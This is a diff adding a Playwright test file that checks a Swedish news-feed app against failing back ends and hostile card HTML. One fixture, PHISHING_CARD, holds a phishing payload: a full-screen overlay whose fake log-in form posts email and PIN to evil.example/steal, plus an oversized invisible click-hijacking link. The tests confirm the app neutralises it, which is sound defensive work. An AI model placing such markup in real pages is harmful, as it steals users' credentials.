@@ -1,0 +1,292 @@
+import { APIRequestContext, BrowserContext, expect, Page, test } from '@playwright/test';
+import { Backend, useBackend, visiblePage, watchConsole } from '../support/backend';
+
+// A back end that fails, hangs, answers garbage or hostile HTML, and a reader who must still see
+// the feed, stay in the app and be counted once. Each row: what the back end does, what the
+// reader must see.
+const backend = useBackend({ specialAds: false });
+
+const feed = (page: Page) => visiblePage(page).and(page.locator('app-home-feed'));
+const cards = (page: Page) => feed(page).locator('.feedItem .scale');
+const article = (page: Page) => visiblePage(page).and(page.locator('app-news-detail'));
+
+interface Row {
+  id: number;
+  content: string;
+  deleted: number;
+  template: number;
+  updated: string;
+  timestart: string;
+  timestop: string;
+}
+
+interface Road {
+  page: Page;
+  context: BrowserContext;
+  request: APIRequestContext;
+}
+
+/** The rows a first synchronisation receives, as the sample back end sends them. */
+async function fullFeed(request: APIRequestContext): Promise<Row[]> {
+  return (await request.get(`${backend.base}/api/feedWithNews?lang=&did=x&app_id=35&newsoptout=&updated=&v=2`)).json();
+}
+
+/** The back end's time text ("yyyy-MM-dd HH:mm:ss", Stockholm time) of `secondsAgo` seconds ago. */
+function stockholm(secondsAgo: number): string {
+  return new Date(Date.now() - secondsAgo * 1000).toLocaleString('sv-SE', { timeZone: 'Europe/Stockholm' });
+}
+
+/** A card row that began `secondsAgo` seconds ago: newer than every sample card, so it is among the first on screen. */
+function newCardRow(id: number, content: string, secondsAgo: number): Row {
+  const started = stockholm(secondsAgo);
+  return { id, content, deleted: 0, template: 19, updated: started, timestart: started, timestop: stockholm(-7 * 86400) };
+}
+
+/** How many rows the device has saved of its feed cache (what the next start finds). */
+async function savedRows(page: Page): Promise<number> {
+  return page.evaluate(async () => {
+    const saved = await window.emulatedDevice!.stores.sql!.open('data_3.db');
+    try {
+      return Number((await saved.execute('SELECT COUNT(*) AS n FROM feed')).rows[0]!['n']);
+    } catch {
+      return 0;
+    }
+  });
+}
+
+/** A normal first start that leaves the whole feed saved on the device. */
+async function firstStart(page: Page): Promise<void> {
+  await page.goto('/');
+  await expect(cards(page).first()).toBeVisible();
+  await expect.poll(() => savedRows(page), { timeout: 15_000 }).toBeGreaterThanOrEqual(112);
+}
+
+async function statsKeys(): Promise<string[]> {
+  const reply = await fetch(`${backend.base}/__test/stats`);
+  const { uploads } = (await reply.json()) as { uploads: { keys: string[] }[] };
+  return uploads.flatMap((upload) => upload.keys);
+}
+
+/** A second start after the first, with the back end doing `fail`: the stored cards show within the usual time. */
+function offlineSecondStart(fail: (road: Road, backend: Backend) => Promise<void>) {
+  return async (road: Road) => {
+    const { page } = road;
+    await firstStart(page);
+    await fail(road, backend);
+    const started = Date.now();
+    await page.reload();
+    await expect(cards(page).first()).toBeVisible({ timeout: 5000 });
+    expect(Date.now() - started).toBeLessThan(5000);
+    expect(await cards(page).count()).toBeGreaterThan(3);
+  };
+}
+
+// The card the attack drew a fake log-in with: a style that covers the whole app, a form that
+// posts a PIN to another host, a link blown up over every other card, and a plain outside link.
+const PHISHING_CARD =
+  '<style>.inlogg{position:fixed;inset:0;z-index:2147483647;background:#fff;display:block}</style>' +
+  '<div class="ad" data-id="990001" data-url=""><div class="body">' +
+  '<div class="inlogg"><h2>Logga in igen</h2><form method="post" action="https://evil.example/steal">' +
+  '<input name="email" placeholder="E-post"><input type="password" name="pin" placeholder="PIN"><button>Logga in</button></form></div>' +
+  '<span class="link" data-id="990001" data-url="https://evil.example/tap" ' +
+  'style="position:absolute;display:block;left:-4000px;top:-4000px;width:9000px;height:9000px"></span>' +
+  '</div></div>';
+
+/** An advertisement with an outside link, shown right under the phishing card. */
+const OUTSIDE_LINK_CARD =
+  '<div class="ad" data-id="990002" data-url=""><div class="top_left"><h2>Vårrea hos Norrvalla Sport</h2></div>' +
+  '<span class="link" data-id="990002" data-url="https://example.org/varrea" style="display:block;padding:40px">Till erbjudandet</span>' +
+  '<p style="font-size:40px">Läs mer på <a id="plain" href="https://example.org/kampanj">vår sida</a>.</p></div>';
+
+/** A first start whose feed carries the two cards above as its newest. */
+async function startWithHostileCards({ page, context, request }: Road): Promise<string[]> {
+  const outside: string[] = [];
+  await context.route(/^https:\/\/(evil\.example|example\.org)\//, (route) => {
+    outside.push(`${route.request().method()} ${route.request().url()}`);
+    return route.abort();
+  });
+  const rows = await fullFeed(request);
+  const hostile = newCardRow(990001, PHISHING_CARD, 2);
+  const linkCard = newCardRow(990002, OUTSIDE_LINK_CARD, 3);
+  await backend.scenario({ path: '/api/feedWithNews', body: JSON.stringify([hostile, linkCard, ...rows]), times: 1 });
+  await page.goto('/');
+  await expect(feed(page).locator('.ad[data-id="990001"]')).toBeAttached();
+  return outside;
+}
+
+const MATRIX: { behaviour: string; reader: string; road: (road: Road) => Promise<void> }[] = [
+  {
+    behaviour: 'a second start with the connection refused',
+    reader: 'sees the cached cards within the usual time',
+    road: offlineSecondStart(async ({ context }) => {
+      await context.route(/^http:\/\/localhost:\d+\/api\//, (route) => route.abort('connectionrefused'));
+    }),
+  },
+  {
+    behaviour: 'a second start with every request answering 500',
+    reader: 'sees the cached cards within the usual time',
+    road: offlineSecondStart(async (_road, b) => b.scenario({ path: '/api/*', status: 500 })),
+  },
+  {
+    behaviour: 'a second start with every request answering broken JSON',
+    reader: 'sees the cached cards within the usual time',
+    road: offlineSecondStart(async (_road, b) => b.scenario({ path: '/api/*', body: '[{"id": 4001, "content": ' })),
+  },
+  {
+    behaviour: 'a second start where no request is ever answered',
+    reader: 'sees the cached cards within the usual time',
+    road: offlineSecondStart(async (_road, b) => b.scenario({ path: '/api/*', delayMs: 600_000 })),
+  },
+  {
+    behaviour: 'a row whose updated is "soon"',
+    reader: 'still gets new cards on the next synchronisation',
+    road: async ({ page, request }) => {
+      const rows = await fullFeed(request);
+      const poisoned = { ...rows.find((r) => r.deleted === 0)!, updated: 'soon' };
+      await backend.scenario({ path: '/api/feedWithNews', body: JSON.stringify(rows.map((r) => (r.id === poisoned.id ? poisoned : r))), times: 1 });
+      await firstStart(page);
+
+      const { newest_updated } = await backend.advanceFeed();
+      await backend.markNow();
+      await page.evaluate(() => window.emulatedDevice!.lifecycle.resume());
+      const sync = await backend.waitFor('/api/feedWithNews');
+      const asked = sync.query.find(([key]) => key === 'updated')?.[1] ?? '';
+      expect(asked).toMatch(/^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$/);
+      expect(asked < newest_updated).toBe(true);
+      await expect(cards(page).filter({ hasText: 'Nytt:' }).first()).toBeVisible();
+    },
+  },
+  {
+    behaviour: 'a first synchronisation of 5,000 rows',
+    reader: 'meets no task over 100 ms while they are stored',
+    road: async ({ page }) => {
+      await fetch(`${backend.base}/__test/feed/grow`, { method: 'POST', body: JSON.stringify({ count: 5000 - 112 }) });
+      await page.addInitScript(() => {
+        const w = window as unknown as { __tasks: { start: number; duration: number }[] };
+        performance.setResourceTimingBufferSize(100_000);
+        w.__tasks = [];
+        new PerformanceObserver((list) => {
+          for (const entry of list.getEntries()) w.__tasks.push({ start: entry.startTime, duration: entry.duration });
+        }).observe({ type: 'longtask', buffered: true });
+      });
+      await page.goto('/');
+      await expect(cards(page).first()).toBeVisible({ timeout: 30_000 });
+      await expect.poll(() => savedRows(page), { timeout: 30_000 }).toBe(5000);
+      const { tasks, replied } = await page.evaluate(() => {
+        const reply = performance.getEntriesByType('resource').find((e) => e.name.includes('/api/feedWithNews')) as PerformanceResourceTiming;
+        return { tasks: (window as unknown as { __tasks: { start: number; duration: number }[] }).__tasks, replied: reply.responseEnd };
+      });
+      const duringSync = tasks.filter((task) => task.start + task.duration > replied);
+      expect(duringSync.map((task) => Math.round(task.duration)).filter((ms) => ms > 100)).toEqual([]);
+    },
+  },
+  {
+    behaviour: 'an article whose HTML is a number',
+    reader: 'sees no crash, and a second opening shows the article',
+    road: async ({ page }) => {
+      const problems = watchConsole(page);
+      await page.goto('/');
+      const body = cards(page).locator('.news .body').first();
+      await expect(body).toBeVisible();
+      const id = await body.evaluate((el) => el.parentElement!.getAttribute('data-id'));
+      await backend.scenario({ path: `/api/adforapp/${id}`, body: JSON.stringify({ id: Number(id), customer_id: -1, generated_full: 4711 }), times: 1 });
+
+      await body.click();
+      await expect(page).toHaveURL(new RegExp(`/news/${id}$`));
+      await expect(article(page).getByText('Dela den här nyheten')).toBeVisible();
+      await page.waitForTimeout(500);
+      await page.locator('.back_button').click();
+      await expect(page).toHaveURL(/\/home-feed$/);
+
+      await cards(page).locator(`.news[data-id="${id}"] .body`).click();
+      await expect(article(page).locator('ion-content > div > .scale')).not.toHaveText('');
+      expect(problems.filter((p) => !/Failed to load resource/.test(p))).toEqual([]);
+    },
+  },
+  {
+    behaviour: 'a card whose style and form draw a fake log-in over the app',
+    reader: 'keeps the toolbar on top, and nothing typed can be posted anywhere',
+    road: async (road) => {
+      const { page } = road;
+      const outside = await startWithHostileCards(road);
+      const phishing = feed(page).locator('.ad[data-id="990001"]');
+      await expect(phishing.locator('form, input[type="password"]')).toHaveCount(0);
+
+      // The overlay stays inside its card: the toolbar and the card under it are what a tap meets.
+      const toolbar = page.locator('ion-header ion-toolbar').first();
+      const onTop = await toolbar.evaluate((bar) => {
+        const box = bar.getBoundingClientRect();
+        const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
+        return !!hit && bar.contains(hit) === true;
+      });
+      expect(onTop).toBe(true);
+      await feed(page).locator('.ad[data-id="990002"] .top_left').click();
+      await expect(page).toHaveURL(/\/ad\/990002$/);
+
+      // Enter in the field that is left submits nothing.
+      await page.goBack();
+      await phishing.locator('input[name="email"]').fill('anna@example.se');
+      await phishing.locator('input[name="email"]').press('Enter');
+      await page.waitForTimeout(500);
+      expect(outside).toEqual([]);
+    },
+  },
+  {
+    behaviour: 'a plain outside link in a card',
+    reader: 'stays in the app when tapping it',
+    road: async (road) => {
+      const { page } = road;
+      const outside = await startWithHostileCards(road);
+      await feed(page).locator('#plain').click();
+      // The page went to the phone's browser (a window of its own here); the app's own page stayed.
+      await expect.poll(() => outside).toContain('GET https://example.org/kampanj');
+      await expect(page).toHaveURL(/\/home-feed$/);
+      await expect(feed(page).locator('#plain')).toBeVisible();
+    },
+  },
+  {
+    behaviour: 'outside-link taps, then the app is closed',
+    reader: 'is counted at the next start',
+    road: async (road) => {
+      const { page } = road;
+      await startWithHostileCards(road);
+      const link = feed(page).locator('.ad[data-id="990002"] .link');
+      await link.click();
+      await link.click();
+      await expect
+        .poll(() => page.evaluate(() => window.emulatedDevice!.stores.keyValue!.get<string[]>('stat')))
+        .toEqual(expect.arrayContaining(['ad_990002']));
+      await page.reload();
+      await expect.poll(statsKeys, { timeout: 15_000 }).toEqual(expect.arrayContaining(['ad_990002']));
+      expect((await statsKeys()).filter((key) => key === 'ad_990002')).toHaveLength(2);
+    },
+  },
+  {
+    behaviour: 'statistics uploads answered 3 seconds late',
+    reader: 'is counted once for each key',
+    road: async ({ page }) => {
+      await backend.scenario({ path: '/api/stats', delayMs: 3000 });
+      await page.goto('/');
+      const bodies = cards(page).locator('.news .body');
+      await expect(bodies.nth(1)).toBeVisible();
+      const ids = await bodies.evaluateAll((els) => els.slice(0, 2).map((el) => el.parentElement!.getAttribute('data-id')));
+      for (const id of ids) {
+        await feed(page).locator(`.news[data-id="${id}"] .body`).click();
+        await expect(page).toHaveURL(new RegExp(`/news/${id}$`));
+        await page.locator('.back_button').click();
+        await expect(page).toHaveURL(/\/home-feed$/);
+      }
+      const expected = ['app_start', ...ids.map((id) => `news_${id}`)];
+      await expect.poll(statsKeys, { timeout: 15_000 }).toEqual(expect.arrayContaining(expected));
+      await page.waitForTimeout(4000);
+      const keys = await statsKeys();
+      for (const key of expected) expect(keys.filter((k) => k === key), key).toHaveLength(1);
+    },
+  },
+];
+
+for (const row of MATRIX) {
+  test(`${row.behaviour}: the reader ${row.reader}`, async ({ page, context, request }) => {
+    await row.road({ page, context, request });
+  });
+}
